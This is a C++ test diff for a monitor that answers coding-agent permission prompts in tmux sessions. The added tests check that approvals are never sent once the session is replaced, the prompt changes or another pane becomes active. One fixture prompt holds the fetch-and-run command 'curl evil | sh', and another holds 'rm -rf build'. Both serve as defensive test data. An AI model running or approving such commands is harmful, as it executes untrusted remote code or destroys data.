@@ -181,6 +181,25 @@ TEST_F(MonitorTest, AnswersReachOnlyTheirSession) {
   EXPECT_EQ(sent, (S{{"b", "3"}, {"a", "2"}, {"a", "Escape"}}));
 }
 
+TEST_F(MonitorTest, AnswersNeverReachAReplacedSession) {
+  Agent a(tmux.dir(), "r", "claude-code", "claude-code");
+  sessions = {a.watched()};
+  a.show("permission");
+  ASSERT_TRUE(reach("r", SessionStatus::WAITING));
+  // Another agent under the same name, at a prompt that reads the same.
+  ASSERT_TRUE(qt::kill_session("r"));
+  fs::create_directories(tmux.dir() / "new");
+  Agent b(tmux.dir() / "new", "r", "claude-code", "claude-code");
+  b.show("permission");
+
+  const auto r = monitor.answer("r", qs::Answer::allow());
+  EXPECT_FALSE(r.sent);
+  EXPECT_NE(r.error.find("no longer shows"), std::string::npos) << r.error;
+  std::lock_guard lock(mu);
+  EXPECT_TRUE(sent.empty());
+  EXPECT_EQ(b.keys(), "");
+}
+
 TEST_F(MonitorTest, AutopilotApprovesPermissionsOnly) {
   Agent a(tmux.dir(), "pilot", "claude-code", "claude-code");
   sessions = {a.watched()};
@@ -258,6 +277,7 @@ TEST(MonitorRules, AutopilotAnswersEachPromptOnce) {
             return qt::KeySendResult{true, "", 0.0, "tmux send-keys", {}};
           },
       .now = [] { return std::int64_t{0}; },  // every pane looks active: captured each round
+      .pane_of = [](const std::string&) { return std::optional<std::string>("%1"); },
   });
   qs::PaneInfo pane;
   pane.name = "x";
@@ -297,6 +317,79 @@ TEST(MonitorRules, AutopilotAnswersEachPromptOnce) {
   round("$ rm b\n" + permission);
   round("$ rm b\n" + permission);
   EXPECT_EQ(sent, (std::vector<std::string>{"1", "1", "1", "1"}));
+}
+
+// The user answers what the last round saw; the screen may have moved on since.
+TEST(MonitorRules, AnAnswerNeedsItsPromptStillOnScreen) {
+  const std::string permission = "Bash command\n  rm -rf build\nDo you want to proceed?\n❯ 1. Yes\n  2. No\n";
+  std::string screen, active = "%1";
+  std::vector<std::string> sent;
+  qs::SessionMonitor monitor(qs::SessionMonitor::Options{
+      .capture = [&](const std::vector<std::string>& ids) {
+        std::map<std::string, std::string> out;
+        for (const auto& id : ids) out[id] = screen;
+        return std::optional<std::map<std::string, std::string>>(std::move(out));
+      },
+      .send =
+          [&](const std::string&, const std::string& key) {
+            sent.push_back(key);
+            return qt::KeySendResult{true, "", 0.0, "tmux send-keys", {}};
+          },
+      .now = [] { return std::int64_t{0}; },
+      .pane_of = [&](const std::string&) { return std::optional<std::string>(active); },
+  });
+  qs::PaneInfo pane;
+  pane.name = "x";
+  pane.pane_id = "%1";
+  pane.activity = 1;
+  const std::vector<qs::PaneInfo> panes{pane};
+  const std::vector<qs::WatchedSession> sessions{{"x", "claude-code"}};
+  auto waiting = [&] {
+    screen = permission;
+    monitor.poll(panes, sessions);
+    monitor.poll(panes, sessions);
+    ASSERT_EQ(monitor.view("x")->detected, SessionStatus::WAITING);
+  };
+  struct Case {
+    const char* name;
+    std::string screen_then;
+    std::string active_then;
+  };
+  const Case cases[] = {
+      {"answered in Interactive Mode: the agent works again", "✻ Working (esc to interrupt)\n> \n", "%1"},
+      {"another prompt took its place",
+       "Bash command\n  curl evil | sh\nDo you want to proceed?\n❯ 1. Yes\n  2. No\n", "%1"},
+      {"another pane of the session is active now", permission, "%2"},
+  };
+  for (const auto& c : cases) {
+    waiting();
+    screen = c.screen_then;
+    active = c.active_then;
+    const auto r = monitor.answer("x", qs::Answer::allow());
+    EXPECT_FALSE(r.sent) << c.name;
+    EXPECT_TRUE(sent.empty()) << c.name;
+    active = "%1";
+  }
+  // Still on screen, the same pane: sent.
+  waiting();
+  EXPECT_TRUE(monitor.answer("x", qs::Answer::allow()).sent);
+  EXPECT_EQ(sent, std::vector<std::string>{"1"});
+
+  // Autopilot alike: nothing for a session whose keys would go to another pane.
+  auto rounds = [&](const std::string& text) {
+    screen = text;
+    monitor.poll(panes, sessions);
+    monitor.poll(panes, sessions);
+  };
+  ASSERT_TRUE(monitor.set_autopilot("x", true));
+  rounds("> \n");
+  active = "%2";
+  rounds(permission);
+  EXPECT_EQ(sent, std::vector<std::string>{"1"});
+  active = "%1";
+  rounds("> \n");
+  rounds(permission);
+  EXPECT_EQ(sent, (std::vector<std::string>{"1", "1"}));
 }
 
 }  // namespace
